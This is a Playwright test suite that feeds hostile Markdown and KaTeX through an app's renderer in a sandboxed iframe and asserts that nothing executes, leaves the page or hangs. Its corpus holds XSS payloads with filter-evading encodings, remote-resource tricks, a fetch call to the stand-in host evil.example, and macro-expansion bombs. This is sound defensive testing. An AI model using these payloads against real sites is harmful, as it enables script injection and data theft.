/**
 * Hostile Markdown in real Chromium. Each item is rendered under Node by the
 * app's own pipeline (Markdown → HTML → page) and shown the way the web build
 * shows it: in a frame with the renderer's sandbox and `srcdoc`. Nothing may
 * run, open a dialog or leave the page's origin, and each item must render
 * (or show its error text) within a time bound.
 */
import { expect, test, type Frame, type Page } from '@playwright/test';
import { renderMarkdownToHtml } from '../../src/ui/markdown/renderMarkdownToHtml';
import { MARKDOWN_FRAME_SANDBOX, withFrameBridge } from '../../src/ui/markdown/webViewFrame';
import { generateWebViewHTML } from '../../src/ui/markdown/webViewPage';

const HOST_URL = 'http://localhost:4510/__markdown-hostile/host.html';
const TRAP = 'window.__pwned=1;try{parent.__pwned=1}catch(e){};fetch("http://evil.example/ran")';
const RENDER_BOUND_MS = 2000;
const LOAD_BOUND_MS = 5000;

/** Each level doubles the one below: 2^levels copies of the innermost text unless expansion is bounded. */
function expansionBomb(levels: number): string {
  const names = Array.from({ length: levels + 1 }, (_, i) => `\\m${String.fromCharCode(97 + i)}`);
  const definitions = names.slice(0, -1).map((name, i) => `\\def${name}{${names[i + 1]}${names[i + 1]}}`);
  return `${definitions.join('')}\\def${names[levels]}{xxxxxxxx}${names[0]}`;
}

type Expectation = 'text' | 'katex' | 'katex-error' | 'code';

// Untrusted KaTeX commands show their own name in the error colour instead of acting.
const CORPUS: ReadonlyArray<{ name: string; markdown: string; shows: Expectation; text?: string }> = [
  { name: 'a script element', markdown: `前<script>${TRAP}</script>后`, shows: 'text', text: '<script>' },
  { name: 'an image with onerror', markdown: `<img src=x onerror='${TRAP}'>`, shows: 'text', text: 'onerror' },
  { name: 'an svg with onload', markdown: `<svg onload='${TRAP}'></svg>`, shows: 'text', text: '<svg' },
  { name: 'an iframe and a refresh', markdown: '<iframe src="http://evil.example/f"></iframe><meta http-equiv="refresh" content="0;url=http://evil.example/r">', shows: 'text', text: '<iframe' },
  { name: 'a style import', markdown: '<style>@import url(http://evil.example/x.css);</style>', shows: 'text', text: '@import' },
  { name: 'a javascript link', markdown: `[点我](javascript:${TRAP})`, shows: 'text', text: '[点我](javascript:' },
  { name: 'a mixed-case javascript link', markdown: '[点我](JaVaScRiPt:window.__pwned=1)', shows: 'text', text: '[点我]' },
  { name: 'an entity-encoded javascript link', markdown: '[点我](java&#115;cript:window.__pwned=1)', shows: 'text', text: '[点我]' },
  { name: 'a hex-entity javascript link', markdown: '[点我](&#x6A;avascript:window.__pwned=1)', shows: 'text', text: '[点我]' },
  { name: 'a colon-entity javascript link', markdown: '[点我](javascript&colon;window.__pwned=1)', shows: 'text', text: '[点我]' },
  { name: 'a percent-encoded javascript link', markdown: '[点我](%6Aavascript:window.__pwned=1)', shows: 'text', text: '[点我]' },
  { name: 'a data link', markdown: '[点我](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)', shows: 'text', text: '点我' },
  { name: 'a remote image', markdown: '![追踪](http://evil.example/pixel.png)', shows: 'text', text: '追踪' },
  { name: '\\href', markdown: `$\\href{javascript:${TRAP}}{x}$`, shows: 'katex', text: '\\href' },
  { name: '\\url', markdown: '$\\url{http://evil.example/u}$', shows: 'katex', text: '\\url' },
  { name: '\\includegraphics', markdown: '$\\includegraphics{http://evil.example/g.png}$', shows: 'katex', text: '\\includegraphics' },
  { name: '\\htmlStyle with a background', markdown: '$\\htmlStyle{background:url(http://evil.example/bg.png)}{x}$', shows: 'katex', text: '\\htmlStyle' },
  { name: 'a macro-expansion bomb', markdown: `$${expansionBomb(20)}$`, shows: 'katex-error' },
  { name: 'a self-expanding macro', markdown: '$$\\def\\x{\\x\\x}\\x$$', shows: 'katex-error' },
  // Past the formula length bound: shown as its source, never typeset.
  { name: 'ten thousand nested braces', markdown: `$${'{'.repeat(10000)}x${'}'.repeat(10000)}$`, shows: 'code' },
  { name: 'ten thousand nested brackets', markdown: `${'['.repeat(10000)}x${']'.repeat(10000)}`, shows: 'text' },
  { name: 'a huge rule', markdown: '$\\rule{100000em}{100000em}$', shows: 'katex' },
  { name: 'ordinary maths (control)', markdown: '已知 $x^2 + \\frac{1}{2} = y$，求：\n\n$$\\int_0^1 x\\,dx$$', shows: 'katex' },
];

interface Watch {
  leaks: string[];
  dialogs: string[];
  violations: string[];
}

function watchPage(page: Page): Watch {
  const watch: Watch = { leaks: [], dialogs: [], violations: [] };
  page.on('request', (request) => {
    const url = request.url();
    if (url !== HOST_URL && !url.startsWith('data:') && !url.startsWith('about:')) watch.leaks.push(url);
  });
  page.on('dialog', (dialog) => {
    watch.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('console', (message) => {
    if (/Content Security Policy|Refused to|Blocked script/i.test(message.text())) watch.violations.push(message.text());
  });
  return watch;
}

/** Shows a page as the web build does and resolves once it has posted "loaded" (ms taken). */
async function showInFrame(page: Page, srcdoc: string): Promise<{ elapsed: number; messages: string[] }> {
  return page.evaluate(
    ({ srcdoc, sandbox, bound }) =>
      new Promise<{ elapsed: number; messages: string[] }>((resolve, reject) => {
        const frame = document.createElement('iframe');
        frame.setAttribute('sandbox', sandbox);
        frame.setAttribute('srcdoc', srcdoc);
        frame.style.width = '400px';
        const messages: string[] = [];
        const started = performance.now();
        const timer = setTimeout(() => reject(new Error(`no "loaded" within ${bound} ms`)), bound);
        window.addEventListener('message', (event) => {
          if (event.source !== frame.contentWindow) return;
          messages.push(String(event.data));
          if (String(event.data).includes('"loaded"')) {
            clearTimeout(timer);
            // Let the second "loaded" and any late activity arrive too.
            setTimeout(() => resolve({ elapsed: performance.now() - started, messages }), 300);
          }
        });
        document.body.replaceChildren(frame);
      }),
    { srcdoc, sandbox: MARKDOWN_FRAME_SANDBOX, bound: LOAD_BOUND_MS },
  );
}

function markdownFrame(page: Page): Frame {
  const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
  if (!frame) throw new Error('the markdown frame is missing');
  return frame;
}

test.describe('hostile Markdown', () => {
  test.beforeEach(async ({ page }) => {
    // The host page is served here; anything else the page asks for is refused (and recorded above).
    await page.route('**/*', (route) =>
      route.request().url() === HOST_URL
        ? route.fulfill({ contentType: 'text/html', body: '<!DOCTYPE html><html><body></body></html>' })
        : route.abort(),
    );
  });

  test('nothing runs, opens a dialog or leaves the page, and every item renders in time', async ({ page }) => {
    const watch = watchPage(page);
    await page.goto(HOST_URL);

    for (const item of CORPUS) {
      await test.step(item.name, async () => {
        const started = Date.now();
        const srcdoc = withFrameBridge(generateWebViewHTML({ content: renderMarkdownToHtml(item.markdown) }));
        expect(Date.now() - started, 'rendering under Node').toBeLessThan(RENDER_BOUND_MS);

        const { elapsed, messages } = await showInFrame(page, srcdoc);
        expect(elapsed).toBeLessThan(LOAD_BOUND_MS);
        for (const message of messages) {
          expect(JSON.parse(message)).toMatchObject({ type: expect.stringMatching(/^(height|loaded)$/) });
        }

        const frame = markdownFrame(page);
        const shown = await frame.evaluate(() => {
          const content = document.getElementById('content');
          return {
            text: content?.textContent ?? '',
            katex: content?.querySelectorAll('.katex').length ?? 0,
            errors: content?.querySelectorAll('.katex-error').length ?? 0,
            code: content?.querySelectorAll('code').length ?? 0,
            trapped: (window as unknown as { __pwned?: unknown }).__pwned,
            liveElements: content?.querySelectorAll('script, iframe, object, embed, meta, style, link, svg[onload], img:not([src^="data:"])').length ?? 0,
          };
        });
        expect(shown.trapped).toBeUndefined();
        expect(shown.liveElements).toBe(0);
        expect(shown.text.trim() !== '' || shown.katex > 0, 'something is shown').toBe(true);
        if (item.text) expect(shown.text).toContain(item.text);
        if (item.shows === 'katex') expect(shown.katex).toBeGreaterThan(0);
        if (item.shows === 'katex-error') expect(shown.errors).toBeGreaterThan(0);
        if (item.shows === 'code') expect(shown.code).toBeGreaterThan(0);
      });
    }

    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
    expect(watch.dialogs).toEqual([]);
    expect(watch.leaks).toEqual([]);
    expect(watch.violations).toEqual([]);
  });

  test('the page grows to its content and its maths fonts load from the page itself', async ({ page }) => {
    const watch = watchPage(page);
    await page.goto(HOST_URL);
    const markdown = Array.from({ length: 12 }, (_, i) => `${i + 1}. 求 $\\sqrt{${i + 2}}$ 的近似值。`).join('\n\n');
    const { messages } = await showInFrame(page, withFrameBridge(generateWebViewHTML({ content: renderMarkdownToHtml(markdown) })));
    const heights = messages.map((message) => JSON.parse(message)).filter((message) => message.type === 'height');
    expect(heights.length).toBeGreaterThan(0);
    expect(heights[heights.length - 1].height).toBeGreaterThan(200);

    const fontsLoaded = await markdownFrame(page).evaluate(async () => {
      await document.fonts.ready;
      return document.fonts.check('16px KaTeX_Main');
    });
    expect(fontsLoaded).toBe(true);
    expect(watch.leaks).toEqual([]);
    expect(watch.violations).toEqual([]);
  });
});
